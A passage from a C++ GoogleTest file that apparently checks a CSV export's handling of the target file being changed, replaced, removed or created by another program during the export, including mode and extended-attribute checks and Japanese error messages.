    std::function<void(const QString& path, const QString& elsewhere)> change;
    // The run's rows end at the path; else it fails with the message and
    // the path holds `kept` (null: no entry).
    bool written;
    const char* reason;
    QByteArray kept;
    // What the path's entry carries afterwards.
    mode_t mode;
    AttributeTest::TAttributes attributes;
    // Only root may set the attribute the change sets.
    bool needsRoot = false;
};

const QByteArray kOtherFile = "other,program\r\n";
const AttributeTest::TAttributes kNote = {{"user.note", "共有"}};
const char kReplacedDuringRun[] = "エクスポート中にファイルがほかのプログラムによって置き換えられたか削除されたため、"
                                  "CSVファイルを書き込みませんでした。";
const char kMadeDuringRun[] = "エクスポート中にほかのプログラムが同じ名前のファイル（またはフォルダなど）を作ったため、"
                              "CSVファイルを書き込みませんでした。";

AttributeTest::TAttributes With(AttributeTest::TAttributes attributes, const QByteArray& name,
                                const QByteArray& value)
{
    attributes[name] = value;
    return attributes;
}

// Another program's own file, 0640 with its own attribute, saved elsewhere
// and moved to the path ("mv other out.csv", a spreadsheet saving).
void MoveAnotherFileThere(const QString& path, const QString& elsewhere)
{
    ASSERT_TRUE(WriteFile(elsewhere, kOtherFile));
    ASSERT_EQ(::chmod(QFile::encodeName(elsewhere).constData(), 0640), 0);
    ASSERT_EQ(AttributeTest::SetAttribute(elsewhere, "user.other", "theirs"), 0);
    ASSERT_EQ(::rename(QFile::encodeName(elsewhere).constData(), QFile::encodeName(path).constData()), 0);
}

const DuringRunRow kDuringRunRows[] = {
    {"the old file gains an attribute the user may set: the new file carries it", true,
     [](const QString& path, const QString&) {
         EXPECT_EQ(AttributeTest::SetAttribute(path, "user.later", "later"), 0);
     },
     true, "", {}, 0644, With(kNote, "user.later", "later")},
    {"the old file gains a security attribute the user may not set: the old file is kept", true,
     [](const QString& path, const QString&) {
         EXPECT_EQ(AttributeTest::SetAttribute(path, "security.quorvane-test", "later"), 0);
     },
     false, kSecurityNotKept, kOldFile, 0644, With(kNote, "security.quorvane-test", "later"), true},
    {"the old file changed in place, its mode and attributes too: replaced, carrying them", true,
     [](const QString& path, const QString&) {
         const QByteArray file = QFile::encodeName(path);
         const int fd = ::open(file.constData(), O_WRONLY | O_TRUNC | O_CLOEXEC);
         EXPECT_GE(fd, 0);
         EXPECT_EQ(::write(fd, "changed\r\n", 9), 9);
         EXPECT_EQ(::close(fd), 0);
         EXPECT_EQ(::chmod(file.constData(), 0600), 0);
         EXPECT_EQ(AttributeTest::SetAttribute(path, "user.later", "later"), 0);
     },
     true, "", {}, 0600, With(kNote, "user.later", "later")},
    {"another file moved to the path: it stays, nothing written", true, MoveAnotherFileThere, false,
     kReplacedDuringRun, kOtherFile, 0640, {{"user.other", "theirs"}}},
    {"the file removed: the path stays free, nothing written", true,
     [](const QString& path, const QString&) { EXPECT_TRUE(QFile::remove(path)); }, false, kReplacedDuringRun,
     QByteArray(), 0, {}},
    {"a file put where there was none: it stays, nothing written", false, MoveAnotherFileThere, false,
     kMadeDuringRun, kOtherFile, 0640, {{"user.other", "theirs"}}},
};

// A failing row is named, not dumped as bytes.
void PrintTo(const DuringRunRow& row, std::ostream* out)
{
    *out << row.name;
}

class CsvChangedDuringTheRun : public testing::TestWithParam<DuringRunRow> {};

// The new file takes what the old one carries when it takes its place, not
// what it carried when the run began, and it takes only the place of the
// file the run found: a file nobody saw is never replaced.
TEST_P(CsvChangedDuringTheRun, ReplacesOnlyTheFileItFoundAsItIsAtTheEnd)
{
    UseTokyoTime();
    const DuringRunRow& row = GetParam();
    // Root runs the export as a user, to whom a security attribute is root's.
    const bool root = ::geteuid() == 0;
    if (row.needsRoot && !root)
        GTEST_SKIP() << "only root can give a user's file a security attribute while the user writes";
    TScratchFolder scratch;
    ASSERT_EQ(::chmod(QFile::encodeName(scratch.Path()).constData(), 0755), 0);
    const QString folder = scratch / "out";
    const QByteArray folderBytes = QFile::encodeName(folder);
    ASSERT_EQ(::mkdir(folderBytes.constData(), 0755), 0);
    if (const QString reason = AttributeTest::AttributesUnsupported(folder); !reason.isEmpty())
        GTEST_SKIP() << reason.toStdString();
    const QString path = folder + "/mails.csv";
    const QByteArray pathBytes = QFile::encodeName(path);
    if (row.oldFile) {
        ASSERT_TRUE(WriteFile(path, kOldFile));
        ASSERT_EQ(::chmod(pathBytes.constData(), 0644), 0);
        ASSERT_EQ(AttributeTest::SetAttributes(path, kNote), 0);
    }
    if (root) {
        ASSERT_EQ(::chown(folderBytes.constData(), kUserId, kUserGroup), 0);
    }
    if (root && row.oldFile) {
        ASSERT_EQ(::chown(pathBytes.constData(), kUserId, kUserGroup), 0);
    }

    QString message;
    const int status = ExportInChild(path, 0644, false, root, message,
                                     [&] { row.change(path, scratch / "other.csv"); });
    if (!row.written) {
        EXPECT_EQ(status, 2) << S(message);
        EXPECT_TRUE(message.startsWith(WriteFailed(path))) << S(message);
        EXPECT_TRUE(message.contains(QString::fromUtf8(row.reason))) << S(message);
        // Nothing of what is there is lost, and no temporary file is left.
        EXPECT_EQ(FolderTree(folder), row.kept.isNull() ? TFiles{} : (TFiles{{"mails.csv", row.kept}}));
    } else {
        ASSERT_EQ(status, 0) << S(message);
        EXPECT_EQ(ReadBack(path).rows, (std::vector<QStringList>{kHeader, kJapaneseRow}));
        EXPECT_EQ(FolderTree(folder).size(), 1u);
    }
    if (row.written || !row.kept.isNull()) {
        struct stat after;
        ASSERT_EQ(::stat(pathBytes.constData(), &after), 0);
        EXPECT_EQ(after.st_mode & 07777, row.mode);
        EXPECT_EQ(AttributeTest::ReadAttributes(path), row.attributes);
    }
}

INSTANTIATE_TEST_SUITE_P(Files, CsvChangedDuringTheRun, testing::ValuesIn(kDuringRunRows),
                         [](const testing::TestParamInfo<DuringRunRow>& info) {
                             return TestNameOf(info.param.name);
                         });

} // namespace
